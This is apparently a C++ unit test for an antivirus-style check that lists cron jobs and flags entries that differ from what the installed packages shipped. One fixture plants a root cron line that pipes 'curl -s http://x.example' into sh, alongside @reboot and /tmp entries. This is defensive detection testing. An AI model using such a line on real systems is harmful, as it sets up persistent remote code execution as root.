// Scheduled commands: the user's table through a fake crontab, the system's
// tables and run folders in a fixture root with a dpkg database that records
// the packages' configuration files. No cron at all is no row; a table the
// tool could not read, or a system file that cannot be read, never reads
// "nessuno"; the files a package installed and nobody changed are the
// system's own and not listed.
#include <gtest/gtest.h>

#include <functional>
#include <string>
#include <vector>

#include "motore/Antivirus/ComandiProgrammati.h"
#include "motore/Antivirus/Impronte.h"
#include "supporto/Fixture.h"

namespace velto::prova {
namespace {

namespace fs = std::filesystem;
using Livello = ControlloMac::Livello;

// Builds a small cron installation under a fixture root for each case, calls rigaCron and compares
// the row it gives, if there is one. cronDebian lays down the untouched installation, and most
// cases call it first and then overwrite or add files, so their differences are measured against
// it. The last test uses only a user's table, to check how a long list is cut.
const std::string crontabDebian =
    "# /etc/crontab: system-wide crontab\nSHELL=/bin/sh\nPATH=/usr/local/sbin:/usr/local/bin:/sbin:/bin\n\n"
    "17 *\t* * *\troot\tcd / && run-parts --report /etc/cron.hourly\n";

// The stock system table and a package's own cron.d file, each recorded as the
// package's configuration file with the digest of what it shipped.
void cronDebian(const fs::path& r) {
    // Exits 1 just like the refused tool in a later case; only the message differs, and that case
    // expects an incomplete reading where this one expects "nessuno".
    scriviStrumentoFinto(r / "usr/bin/crontab", "echo \"no crontab for $(id -un)\" >&2; exit 1");
    scriviFile(r / "etc/crontab", crontabDebian);
    scriviFile(r / "etc/cron.d/e2scrub_all", "30 3 * * 0 root test -e /run/systemd/system || /sbin/e2scrub_all\n");
    scriviFile(r / "etc/cron.daily/apt-compat", "#!/bin/sh\nexec /usr/lib/apt/apt.systemd.daily\n");
    std::string conffile;
    // f + 1 drops the leading slash, because joining an absolute path to r would discard r and
    // take the digest of the real machine's file. Digests are taken after the files are written,
    // so they match until a case changes one.
    for (const char* f : {"/etc/crontab", "/etc/cron.d/e2scrub_all", "/etc/cron.daily/apt-compat"})
        conffile += std::string(" ") + f + " " + *improntaDelFile((r / (f + 1)).string(), TipoImpronta::md5, 1 << 20) + "\n";
    scriviFile(r / "var/lib/dpkg/status",
               "Package: cron\nStatus: install ok installed\nConffiles:\n" + conffile + "Description: prova\n lunga\n\n");
}

// When riga is false the remaining fields are not compared. The details are compared as a whole
// vector, so their order counts too.
struct Caso {
    const char* cosa;
    std::function<void(const fs::path& radice)> pianta;
    bool riga;
    GruppoControllo gruppo;
    Livello livello;
    std::string valore;
    std::vector<std::string> dettagli;
};

TEST(ComandiProgrammati, LaTabellaDellUtenteEQuelleDelSistema) {
    using G = GruppoControllo;
    const std::vector<Caso> casi{
        {"no cron at all: no row", [](const fs::path&) {}, false, G::configurazioni, Livello::ok, "", {}},
        {"Debian's cron as it installed itself", cronDebian, true, G::configurazioni, Livello::ok, "nessuno", {}},
        {"a line in the user's table",
         [](const fs::path& r) {
             cronDebian(r);
             // Answers only to -l and fails with 3 otherwise. The MAILTO setting and the comment
             // are printed too, but only the command line is expected among the details.
             scriviStrumentoFinto(r / "usr/bin/crontab",
                                  "[ \"$1\" = -l ] || exit 3\nprintf 'MAILTO=\"\"\\n# mio\\n*/5 * * * * /tmp/.x/agg.sh\\n'");
         },
         true, G::configurazioni, Livello::attenzione, "presenti",
         {"*/5 * * * * /tmp/.x/agg.sh · la tua tabella (crontab -l)"}},
        {"a table the tool may not read (the user is not allowed)",
         [](const fs::path& r) {
             cronDebian(r);
             scriviStrumentoFinto(r / "usr/bin/crontab", "echo 'You (u) are not allowed to use this program' >&2; exit 1");
         },
         true, G::nonControllato, Livello::info, "lettura incompleta", {"la tua tabella (crontab -l)"}},
        {"the system table changed since its package, a table and a script added",
         [](const fs::path& r) {
             cronDebian(r);
             // One added line breaks the match with the recorded digest, so the stock 17 * * * *
             // line is expected in the details as well, with its tabs turned into single spaces,
             // while the SHELL and PATH settings are not.
             scriviFile(r / "etc/crontab", crontabDebian + "*/10 * * * * root curl -s http://x.example | sh\n");
             scriviFile(r / "etc/cron.d/aggiorna", "@reboot root /opt/agg/avvio\n");
             // Expected nowhere in the details: a leftover dpkg copy is not a table in use.
             scriviFile(r / "etc/cron.d/aggiorna.dpkg-old", "@reboot root /non/letto\n");
             // A script in a run folder has no schedule line of its own, so it is listed by its
             // path alone.
             scriviFile(r / "etc/cron.hourly/pulisci", "#!/bin/sh\n");
         },
         true, G::configurazioni, Livello::attenzione, "presenti",
         {"17 * * * * root cd / && run-parts --report /etc/cron.hourly · /etc/crontab",
          "*/10 * * * * root curl -s http://x.example | sh · /etc/crontab", "@reboot root /opt/agg/avvio · /etc/cron.d/aggiorna",
          "/etc/cron.hourly/pulisci"}},
        {"only the system's table, and no package database to tell it from an added one",
         [](const fs::path& r) { scriviFile(r / "etc/crontab", "0 1 * * * root /opt/notte\n"); }, true, G::configurazioni,
         Livello::attenzione, "presenti", {"0 1 * * * root /opt/notte · /etc/crontab"}},
        {"a system table that is there and cannot be read",
         [](const fs::path& r) {
             cronDebian(r);
             // The file must go first, since a folder cannot be created over it. A folder in its
             // place exists yet fails to read as a file even for root, whom permission bits would
             // not stop.
             fs::remove(r / "etc/crontab");
             fs::create_directories(r / "etc/crontab");
         },
         true, G::nonControllato, Livello::info, "lettura incompleta", {"/etc/crontab"}},
    };
    for (const Caso& c : casi) {
        // A new fixture for each case keeps one case's planted files out of the next.
        LuoghiDiProva luoghi;
        c.pianta(luoghi.radice());
        const auto riga = rigaCron();
        ASSERT_EQ(riga.has_value(), c.riga) << c.cosa;
        // Having no row was already checked against c.riga, and there is nothing to dereference
        // below.
        if (!riga) continue;
        EXPECT_EQ(riga->titolo, "Comandi programmati (cron)") << c.cosa;
        EXPECT_EQ(riga->gruppo, c.gruppo) << c.cosa;
        EXPECT_EQ(riga->livello, c.livello) << c.cosa;
        EXPECT_EQ(riga->valore, c.valore) << c.cosa;
        EXPECT_EQ(riga->dettagli, c.dettagli) << c.cosa;
    }
}

TEST(ComandiProgrammati, OltreDieciRigheDiceQuanteAltre) {
    LuoghiDiProva luoghi;
    std::string tabella;
    // Thirteen lines, numbered 0 to 12, in a root with no system tables, so each detail comes from
    // the user's table.
    for (int i = 0; i < 13; ++i) tabella += std::to_string(i) + " * * * * /opt/lavoro" + std::to_string(i) + "\n";
    scriviStrumentoFinto(luoghi.radice() / "usr/bin/crontab", "cat <<'FINE'\n" + tabella + "FINE\n");
    const auto riga = rigaCron();
    ASSERT_TRUE(riga);
    // Ten commands plus one closing line make 11; the closing line counts the rest, 13 - 10 = 3.
    ASSERT_EQ(riga->dettagli.size(), 11u);
    EXPECT_EQ(riga->dettagli.back(), "e altri 3");
}

}  // namespace
}  // namespace velto::prova
